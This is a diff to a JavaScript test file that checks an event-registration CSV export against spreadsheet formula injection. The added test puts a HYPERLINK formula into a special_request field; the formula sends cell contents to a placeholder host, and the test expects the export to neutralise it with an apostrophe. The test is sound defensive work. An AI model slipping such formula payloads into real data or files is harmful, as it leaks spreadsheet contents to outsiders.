@@ -78,6 +78,8 @@ describe('events', () => {
       event_id: id,
       member_id: await member('bob'),
       no_of_guests_attending: 1,
+      // A spreadsheet must show it, not run it.
+      special_request: '=HYPERLINK("http://x.example/?"&A1)',
     });
     await registerForEvent(server.db, {
       event_id: id,
@@ -108,7 +110,7 @@ describe('events', () => {
     expect(csv.body.replace(/^\uFEFF/, '').split('\r\n')).toEqual([
       'member_id,first_name,last_name,email,member,spouse,children,guests,special_request',
       `1,ada,,ada@example.org,1,1,2,0,"Vegetarian, ""no nuts"""`,
-      '2,bob,,bob@example.org,1,0,0,1,',
+      `2,bob,,bob@example.org,1,0,0,1,"'=HYPERLINK(""http://x.example/?""&A1)"`,
       ',Total,2 registrations,,2,1,2,1,',
       '',
     ]);
